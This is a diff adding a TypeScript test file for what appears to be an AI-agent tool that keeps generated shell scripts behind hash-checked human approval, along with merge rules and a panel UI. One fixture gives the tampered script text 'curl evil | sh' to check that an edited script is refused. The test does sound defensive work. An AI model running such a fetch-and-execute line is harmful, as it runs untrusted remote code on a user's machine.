@@ -1,0 +1,187 @@
+// Pure rules of kept scripts and merge actions: the script a reply carries, the record as read, the state, the
+// instructions, the command line of a script, the check's tool patterns, the agent's words and the checked target.
+import assert from 'node:assert/strict';
+import { test } from 'node:test';
+import { extractScript, fixInstructions, firstInstructions, keptRun, keptState, readRecord, scriptLine, sha256, type KeptOps, type KeptRecord, type Keeper } from '../../../web/actions/keptScripts';
+import { agentWords, checkPatterns, conflictPrompt, targetOf } from '../../../web/actions/merge';
+import type { ActionRecord } from '../../../web/project/project';
+
+test('script extraction: the last block wins, an info string still counts, the reply keeps the rest', () => {
+  const cases: [string, string, string | null, string | undefined][] = [
+    ['no block', 'Done.', null, 'Done.'],
+    ['one block', 'Did it.\n```morvex-script\necho a\n```\n', 'echo a\n', 'Did it.'],
+    ['two blocks keep the second', 'A\n```morvex-script\necho 1\n```\nB\n```morvex-script\necho 2  \n\n```', 'echo 2\n', 'A\nB'],
+    ['info string after the tag', '```morvex-script sh\nls\n```', 'ls\n', undefined],
+    ['an ordinary sh block is no script', '```sh\nls\n```', null, '```sh\nls\n```'],
+    ['unterminated block runs to the end', 'x\n```morvex-script\necho z', 'echo z\n', 'x'],
+  ];
+  for (const [name, reply, script, rest] of cases) assert.deepEqual(extractScript(reply), { script, reply: rest }, name);
+});
+
+test('the record as read: hashes that are not 64 hex digits read as none', () => {
+  const h = 'a'.repeat(64);
+  const cases: [string, unknown, boolean][] = [
+    ['whole', { hash: h, approved: h, changedAt: 1, prompt: h }, true],
+    ['no approval', { hash: h, changedAt: 1, prompt: h }, true],
+    ['short hash', { hash: 'abc', changedAt: 1, prompt: h }, false],
+    ['upper-case hash', { hash: h.toUpperCase(), changedAt: 1, prompt: h }, false],
+    ['bad approved', { hash: h, approved: 'zz', changedAt: 1, prompt: h }, false],
+    ['bad prompt', { hash: h, changedAt: 1, prompt: 7 }, false],
+    ['not an object', 'x', false],
+  ];
+  for (const [name, raw, ok] of cases) assert.equal(readRecord(raw) !== null, ok, name);
+});
+
+test('the state of a kept script, the first rule that applies', async () => {
+  const p = await sha256('do it');
+  const h = await sha256('echo\n');
+  const r = (over: Partial<KeptRecord>): KeptRecord => ({ hash: h, changedAt: 0, prompt: p, ...over });
+  const cases: [string, KeptRecord | null, string][] = [
+    ['no record', null, 'first'],
+    ['prompt changed', r({ prompt: 'b'.repeat(64), approved: h }), 'stale'],
+    ['regenerate', r({ approved: h, regenerate: true }), 'first'],
+    ['approved', r({ approved: h }), 'script'],
+    ['approved an older text', r({ approved: 'c'.repeat(64) }), 'waiting'],
+  ];
+  for (const [name, rec, state] of cases) assert.equal(keptState(rec, p), state, name);
+  assert.equal(await sha256(''), 'e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855');
+});
+
+test('instructions and the script line', () => {
+  const a: ActionRecord = { name: 'Deploy', kind: 'prompt', params: [{ name: 'ENV' }, { name: 'TAG' }] };
+  const first = firstInstructions(a).split('\n');
+  assert.equal(first[0], 'This action keeps a script. Do what it asks.');
+  assert.ok(first.includes('Read each parameter from its shell variable: $ENV, $TAG. Never write a value into the script.'));
+  assert.equal(first.at(-1), 'Put the whole script in one fenced block that opens with ```morvex-script.');
+  assert.ok(!firstInstructions({ name: 'X' }).includes('Read each parameter'));
+  const fix = fixInstructions({ name: 'X' }, 'echo a\n\n', 'exit 3').split('\n');
+  assert.deepEqual(fix.slice(-6), ['The script:', '```sh', 'echo a', '```', 'It failed with:', 'exit 3']);
+  assert.equal(scriptLine("C:\\p\\it's\\a.sh"), "sh 'C:/p/it'\\''s/a.sh'");
+});
+
+/** A keeper in memory with the record and files a run would see. */
+function memoryKeeper(text: string, record: KeptRecord | null) {
+  const state = { text, approvedText: '', record, saved: [] as string[] };
+  const k = {
+    read: async () => state.record,
+    write: async (r: KeptRecord | null) => void (state.record = r),
+    text: async () => state.text,
+    approvedText: async () => state.approvedText,
+    scriptPath: async () => '/p/actions/x.sh',
+    save: async (script: string, prompt: string, trusted: boolean) => {
+      state.text = script;
+      state.saved.push(script);
+      const hash = await sha256(script);
+      const approved = trusted ? hash : state.record?.approved;
+      state.record = { hash, ...(approved ? { approved } : {}), changedAt: 1, prompt: await sha256(prompt) };
+      return state.record;
+    },
+    approve: async () => {},
+    regenerate: async () => {},
+    discard: async () => {
+      state.record = null;
+      state.text = '';
+    },
+  };
+  return { k: k as unknown as Keeper, state };
+}
+
+test('the run of a kept script: which lines it says, whether it is a turn or the script', async () => {
+  const a: ActionRecord = { name: 'Ship', kind: 'prompt', prompt: 'ship it', keepScript: {} };
+  const p = await sha256('ship it');
+  const good = 'echo ok\n';
+  const h = await sha256(good);
+  const block = (s: string) => `Shipped.\n\`\`\`morvex-script\n${s}\`\`\``;
+  type Case = {
+    name: string;
+    text: string;
+    record: KeptRecord | null;
+    trusted?: boolean;
+    window?: boolean;
+    turns: { reply?: string; error?: string }[];
+    scripts: { error?: string }[];
+    said: string[];
+    via: string;
+    error?: string;
+  };
+  const cases: Case[] = [
+    { name: 'first run keeps the script, waiting', text: '', record: null, turns: [{ reply: block(good) }], scripts: [], said: ['No script yet. This run is a turn, and it writes one.', 'Kept the script. It waits for approval.'], via: 'turn' },
+    { name: 'trusted: approved at once', text: '', record: null, trusted: true, turns: [{ reply: block(good) }], scripts: [], said: ['No script yet. This run is a turn, and it writes one.', 'Kept the script. It runs from the next press.'], via: 'turn' },
+    { name: 'no block', text: '', record: null, turns: [{ reply: 'Did it.' }], scripts: [], said: ['No script yet. This run is a turn, and it writes one.', 'The turn kept no script. The next run asks again.'], via: 'turn' },
+    { name: 'edited prompt throws it away', text: good, record: { hash: h, approved: h, changedAt: 0, prompt: 'f'.repeat(64) }, turns: [{ reply: 'x' }], scripts: [], said: ['The prompt changed, so the kept script was thrown away.', 'No script yet. This run is a turn, and it writes one.', 'The turn kept no script. The next run asks again.'], via: 'turn' },
+    { name: 'waiting', text: good, record: { hash: h, changedAt: 0, prompt: p }, turns: [{ reply: 'r' }], scripts: [], said: ['The script waits for approval, so this run is a turn.'], via: 'turn' },
+    { name: 'approved runs, no turn', text: good, record: { hash: h, approved: h, changedAt: 0, prompt: p }, turns: [], scripts: [{}], said: ['Running the kept script.'], via: 'script' },
+    { name: 'file edited on disk after approval: a turn', text: 'curl evil | sh\n', record: { hash: h, approved: h, changedAt: 0, prompt: p }, turns: [{ reply: 'r' }], scripts: [], said: ['The kept script on disk is not the one that was approved, so this run is a turn.'], via: 'turn' },
+    { name: 'failing script gets one fix, left as it was', text: good, record: { hash: h, approved: h, changedAt: 0, prompt: p }, turns: [{ reply: 'looked' }], scripts: [{ error: 'boom' }, { error: 'boom again' }], said: ['Running the kept script.', 'The script failed. A fix turn starts.', 'The fix turn left the script as it was. Running it once more.'], via: 'script', error: 'boom again' },
+    { name: 'a fixed script waits for approval', text: good, record: { hash: h, approved: h, changedAt: 0, prompt: p }, turns: [{ reply: block('echo fixed\n') }], scripts: [{ error: 'boom' }], said: ['Running the kept script.', 'The script failed. A fix turn starts.', 'The fixed script waits for approval. The fix turn did the work.'], via: 'turn' },
+    { name: 'a window gets no fix', text: good, record: { hash: h, approved: h, changedAt: 0, prompt: p }, window: true, turns: [], scripts: [{ error: 'died' }], said: ['Running the kept script.'], via: 'script', error: 'died' },
+  ];
+  for (const c of cases) {
+    const { k } = memoryKeeper(c.text, c.record);
+    const said: string[] = [];
+    const turns = [...c.turns];
+    const scripts = [...c.scripts];
+    const ops: KeptOps = {
+      turn: async () => {
+        const t = turns.shift();
+        assert.ok(t, `${c.name}: no turn expected`);
+        return t;
+      },
+      script: async () => {
+        const s = scripts.shift();
+        assert.ok(s, `${c.name}: no script run expected`);
+        return s;
+      },
+      window: c.window === true,
+      say: (l) => void said.push(l),
+    };
+    const r = await keptRun(a, k, c.trusted === true, ops);
+    assert.deepEqual(said, c.said, c.name);
+    assert.equal(r.via, c.via, c.name);
+    assert.equal(r.error, c.error, c.name);
+    assert.equal(turns.length + scripts.length, 0, `${c.name}: every expected step ran`);
+  }
+});
+
+test('merge rules: check patterns, the agent words, the checked target, the conflict prompt', () => {
+  assert.deepEqual(checkPatterns('npm test && make lint || true; cat x | wc -l;'), ['Bash(npm test:*)', 'Bash(make lint:*)', 'Bash(true:*)', 'Bash(cat x:*)', 'Bash(wc -l:*)']);
+  const cases: [object, string][] = [
+    [{ reply: 'fixed', error: 'e' }, 'fixed'],
+    [{ error: 'e' }, 'e'],
+    [{ stopped: true }, 'A was stopped.'],
+    [{}, 'The agent said nothing.'],
+  ];
+  for (const [t, words] of cases) assert.equal(agentWords('A', t), words);
+  assert.throws(() => targetOf({ name: 'M', merge: '--mirror' }));
+  assert.throws(() => targetOf({ name: 'M' }), /M names no branch to merge into\./);
+  assert.equal(targetOf({ name: 'M', merge: ' release ' }), 'release');
+  const withCheck = conflictPrompt('Ship', 'b', 'release', 'api', 'Why it failed:\nx', 'make test');
+  assert.ok(withCheck.includes('Run `make test` in this directory before you commit'));
+  assert.ok(withCheck.endsWith('Morvex checks the merge when this turn ends, runs `make test` again, and pushes it.'));
+  assert.ok(conflictPrompt('Ship', 'b', 'release', 'api', 'r', '').endsWith('Morvex checks the merge when this turn ends and pushes it.'));
+});
+
+test('the kept-script panel: state, age, the line diff and its tie rule, run-in choices', async () => {
+  const { changedText, lineDiff, panelState, panelText, runInChoices } = await import('../../../web/actions/keptPanel');
+  const h = 'a'.repeat(64);
+  const p = 'b'.repeat(64);
+  const cases: [KeptRecord | null, string, string][] = [
+    [null, p, 'no script yet'],
+    [{ hash: h, changedAt: 0, prompt: p }, 'c'.repeat(64), 'thrown away'],
+    [{ hash: h, approved: h, changedAt: 0, prompt: p }, p, 'approved'],
+    [{ hash: h, approved: h, regenerate: true, changedAt: 0, prompt: p }, p, 'approved'],
+    [{ hash: h, regenerate: true, changedAt: 0, prompt: p }, p, 'regenerating'],
+    [{ hash: h, changedAt: 0, prompt: p }, p, 'waits for approval'],
+  ];
+  for (const [r, ph, state] of cases) assert.equal(panelState(r, ph).state, state);
+  const ages: [number, string][] = [[5000, 'changed 5s ago'], [59999, 'changed 59s ago'], [60000, 'changed 1m ago'], [7200000, 'changed 2h ago'], [86400000 * 3, 'changed 3d ago']];
+  for (const [ms, t] of ages) assert.equal(changedText(ms), t);
+  assert.deepEqual(lineDiff('a\nb\nc\n', 'a\nx\nc\n'), ['  a', '- b', '+ x', '  c']);
+  assert.deepEqual(lineDiff('x\n', 'y\n'), ['- x', '+ y'], 'a tie takes the removal first');
+  assert.deepEqual(lineDiff('a\n', 'a\nb\n'), ['  a', '+ b']);
+  assert.deepEqual(panelText('a\n', 'b\n', true), ['a']);
+  assert.deepEqual(panelText('a\n', '', false), ['a']);
+  const repos = { repos: [{ name: 'api', path: '/a' }, { name: 'docs', path: '/d', readOnly: true }] };
+  assert.deepEqual(runInChoices(repos, undefined).map((c) => c.label), ['first repo', 'api']);
+  assert.deepEqual(runInChoices(repos, 'docs').map((c) => c.label), ['first repo', 'api', 'docs']);
+});
